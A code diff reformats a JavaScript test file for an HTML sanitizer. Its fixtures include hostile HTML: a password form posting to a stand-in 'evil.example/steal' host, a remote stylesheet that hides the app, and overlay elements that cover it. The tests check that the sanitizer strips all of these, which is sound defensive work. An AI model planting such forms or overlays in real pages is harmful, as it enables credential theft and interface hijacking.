@@ -14,7 +14,11 @@ describe('sanitizeHtml', () => {
       '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><textarea>说明</textarea><select><option>甲</option></select><button>登录</button></form>',
       '说明甲登录',
     ],
-    ['a style sheet that hides the app', '<style>#app { display: none }</style><link rel="stylesheet" href="https://evil.example/a.css"><p>答</p>', '<p>答</p>'],
+    [
+      'a style sheet that hides the app',
+      '<style>#app { display: none }</style><link rel="stylesheet" href="https://evil.example/a.css"><p>答</p>',
+      '<p>答</p>',
+    ],
     ['a style that lays content over the app', '<div style="position: fixed; inset: 0; z-index: 9999">盖住</div>', '<div>盖住</div>'],
     ['an app class that lays content over the app', '<div class="van-overlay">盖住</div>', '<div>盖住</div>'],
   ])('removes %s', (_, html, safe) => {
@@ -22,7 +26,8 @@ describe('sanitizeHtml', () => {
   })
 
   it('keeps ordinary rich text', () => {
-    const html = '<h3>操作指南</h3><p>第一步<b>打开</b></p><ul><li><a href="https://example.com/a">看这里</a></li></ul><img src="https://example.com/a.png">'
+    const html =
+      '<h3>操作指南</h3><p>第一步<b>打开</b></p><ul><li><a href="https://example.com/a">看这里</a></li></ul><img src="https://example.com/a.png">'
     expect(sanitizeHtml(html)).toBe(html)
   })
 
